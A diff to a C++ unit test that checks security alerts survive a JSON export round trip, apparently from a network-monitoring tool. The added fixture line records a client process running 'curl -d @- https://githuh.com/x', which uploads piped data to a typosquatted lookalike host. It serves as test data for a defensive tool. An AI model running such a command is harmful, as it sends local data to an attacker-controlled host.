@@ -72,6 +72,7 @@ TEST(AlertExportTest, JsonReadsBackAsTheSameAlerts) {
     full.method = "POST";
     full.excerpt = AlertExcerpt{AlertExcerpt::Part::requestHeaders, "Host: githuh.com"};
     full.markedAsFalsePositive = true;
+    full.client = ClientProcess{4711, "curl", "curl -d @- https://githuh.com/x", 1000, ""};
     SecurityAlert bare;
     bare.timestamp = *parseIso8601("2025-03-02T00:00:00Z");
     const std::vector<SecurityAlert> alerts{full, bare};
